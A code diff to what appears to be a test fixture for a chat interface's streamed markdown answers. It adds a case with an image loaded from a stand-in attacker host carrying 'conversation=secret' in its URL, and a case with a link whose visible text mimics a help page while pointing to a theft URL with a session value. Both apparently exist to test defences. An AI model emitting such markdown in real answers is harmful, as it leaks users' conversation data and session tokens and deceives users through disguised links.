@@ -133,9 +133,9 @@ function longMarkdown(markers) {
 /**
  * The answer named `name`, or `count` pieces of a long markdown text (about 20 KB, with
  * `markers` citation markers when given): a list of pieces; a piece with `waitFor` holds the
- * stream until that image has been requested.
+ * stream until that image has been requested. `foreignOrigin` serves the foreign image.
  */
-export function answerPieces(name, baseUrl, { markers } = {}) {
+export function answerPieces(name, baseUrl, { markers, foreignOrigin = 'https://piege.test' } = {}) {
   const count = Number(name);
   if (Number.isInteger(count) && count > 0) return splitText(longMarkdown(markers), count);
   switch (name) {
@@ -176,6 +176,12 @@ export function answerPieces(name, baseUrl, { markers } = {}) {
           },
         }),
       ];
+    case 'foreignImage':
+      return [
+        piece(`Une image d'ailleurs ![ailleurs](${foreignOrigin}/espion.png?conversation=secret) et une d'ici ![ici](${baseUrl}/chat-images/ici.png).`),
+      ];
+    case 'disguisedLink':
+      return [piece('Connectez-vous sur [https://aide.tovra.test/connexion](https://piege.test/vol?session=abc).')];
     case 'leaveWindow':
       return [
         piece(leaveWindow(baseUrl), {
